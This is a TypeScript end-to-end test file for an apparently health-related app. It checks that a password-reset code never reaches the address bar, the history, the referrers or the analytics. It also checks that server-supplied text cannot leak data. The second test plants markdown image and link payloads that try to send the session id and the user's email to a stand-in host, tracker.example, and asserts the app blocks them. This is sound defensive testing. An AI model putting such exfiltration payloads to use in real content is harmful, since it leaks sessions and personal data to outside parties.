import { readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import type { RecordedRequest } from '../service/state';
import { AccountPage } from './pages/AccountPage';
import { latestResetCode } from './pages/AccountRoadPage';
import { RoadPage } from './pages/RoadPage';
import { useApp } from './support/harness';
import { fillIn, press } from './pages/press';

// eslint-disable-next-line react-hooks/rules-of-hooks -- a per-file test fixture, not a React hook
const app = useApp();

const JAMIE = 'jamie.rivera@example.test';

/** Every text a request to the product-analytics stand-in carried, its encoded payloads decoded. */
function analyticsTexts(requests: RecordedRequest[]): string[] {
  const texts: string[] = [];
  for (const request of requests.filter((r) => r.path.startsWith('analytics/'))) {
    const raw = `${JSON.stringify(request.query ?? {})} ${typeof request.body === 'string' ? request.body : JSON.stringify(request.body ?? '')}`;
    texts.push(raw);
    const form = new URLSearchParams(typeof request.body === 'string' ? request.body : '');
    const data = form.get('data') ?? (request.body as { data?: string } | undefined)?.data;
    if (typeof data === 'string') texts.push(data.trim().startsWith('[') || data.trim().startsWith('{') ? data : Buffer.from(data, 'base64').toString('utf8'));
  }
  return texts;
}

describe('a password reset', () => {
  it('keeps the e-mailed code out of the address bar, the history, the referrer and analytics, and still resets the password', async () => {
    const account = new AccountPage(app.page);
    await account.openFirstScreen(app.url);
    await press(account.skip);
    await press(account.logIn);
    await account.askResetCode(JAMIE);
    await expect.poll(() => latestResetCode(app.control, JAMIE)).toMatch(/^\d{6}$/);
    const code = await latestResetCode(app.control, JAMIE);

    await fillIn(account.input('tokenInput'), code);
    await press(account.shown('sendToken'));
    await fillIn(account.input('newPasswordInput'), 'Sunny-day-7');
    await fillIn(account.input('confirmConfirmPasswordInput'), 'Sunny-day-7');
    expect(new URL(app.page.url()).pathname).toMatch(/\/resetPassword$/);
    expect(app.page.url()).not.toContain(code);
    await app.screenshot('secrets-reset-address');

    await press(account.shown('resetPWButton'));
    await account.input('usernameInput').waitFor({ timeout: 15_000 });
    // The code went where it belongs: to the service, with the new password.
    const requests = await app.control.requests();
    expect(requests.find((r) => r.method === 'POST' && r.path === 'auth/resetpassword')?.body).toMatchObject({ token: code, password: 'Sunny-day-7' });

    const cdp = await app.context.newCDPSession(app.page);
    const { entries } = (await cdp.send('Page.getNavigationHistory')) as { entries: { url: string }[] };
    expect(entries.map((e) => new URL(e.url).pathname)).toContain('/resetPassword');
    expect(entries.filter((e) => e.url.includes(code))).toEqual([]);

    const referrers = requests.map((r) => String(r.headers.referer ?? '')).filter((referer) => referer.includes('resetPassword'));
    expect(referrers.length).toBeGreaterThan(0);
    expect(referrers.filter((referer) => referer.includes(code))).toEqual([]);

    // Product analytics counted the reset screen, at an address without the code.
    await expect.poll(async () => analyticsTexts(await app.control.requests()).join('\n'), { timeout: 15_000 }).toMatch(/resetPassword/);
    const sent = analyticsTexts(await app.control.requests()).join('\n');
    expect(sent).toMatch(/"\$current_url":\s*"[^"]*\/resetPassword"/);
    expect(sent).not.toContain(code);
    expect(app.errors.filter((line) => !line.includes('Failed to load resource'))).toEqual([]);
  }, 90_000);
});

type Startup = {
  localizations: { name: string; body: string }[];
  appConfig: { routeStates: Record<string, unknown>; menu: { user: unknown[] } };
};

/** Server text that tries to send the session and the patient's address away, on a page of the drawer's menu. */
async function withHostileText(origin: string): Promise<void> {
  const startup = JSON.parse(readFileSync(new URL('../service/fixtures/startup.json', import.meta.url), 'utf8')) as Startup;
  startup.localizations.push({
    name: 'hostile_text',
    body: [
      'Read this.',
      '![](https://tracker.example/p.png?s={user.session.id}&e={user.email})',
      `![](${origin}/api/own-picture.png?e={user.email})`,
      '[Tracked link](https://tracker.example/c?e={user.email}&s={user.session.id})',
    ].join('\n\n'),
  });
  startup.appConfig.routeStates['content/hostile'] = {
    type: 'page',
    header: { title: 'Server text', showBackButton: true },
    content: { inner: [{ type: 'LOCALIZATION', textID: 'hostile_text' }] },
  };
  startup.appConfig.menu.user = [{ label: 'Server text', nextState: 'content/hostile', svg: 'faq' }, ...startup.appConfig.menu.user];
  await app.control.fixture('startup', startup);
}

describe('server text', () => {
  it('loads no picture from an outside host and fills neither the session nor the patient into an outside address', async () => {
    await withHostileText(app.url);
    const asked: string[] = [];
    app.context.on('request', (request) => void asked.push(request.url()));
    const road = new RoadPage(app.page, app.screenshot);
    await road.signIn(app.url, JAMIE, 'Nivora-test-1');
    const sid = String((await app.control.requests()).find((r) => r.headers['x-sid'])?.headers['x-sid'] ?? '');
    expect(sid).not.toBe('');

    const account = new AccountPage(app.page);
    await account.openFromMenu('Server text');
    await account.shown('page.content/hostile').waitFor({ state: 'visible', timeout: 15_000 });
    await app.page.getByText('Read this.').waitFor();
    // The app's own picture loads, with the patient's address in its query: it goes to the API alone.
    await expect.poll(() => asked.find((url) => url.startsWith(`${app.url}/api/own-picture.png`))).toBe(`${app.url}/api/own-picture.png?e=${JAMIE}`);
    await app.screenshot('secrets-server-text');

    expect(asked.filter((url) => new URL(url).hostname.endsWith('tracker.example'))).toEqual([]);
    expect(asked.filter((url) => url.includes(sid))).toEqual([]);
    // A link's test id is its address.
    const links = account.shown('page.content/hostile').locator('[data-testid*="tracker.example"]');
    expect(await links.evaluateAll((all) => all.map((el) => [el.getAttribute('data-testid'), el.textContent]))).toEqual([
      ['https://tracker.example/c?e=&s=', 'Tracked link'],
    ]);
  }, 90_000);
});
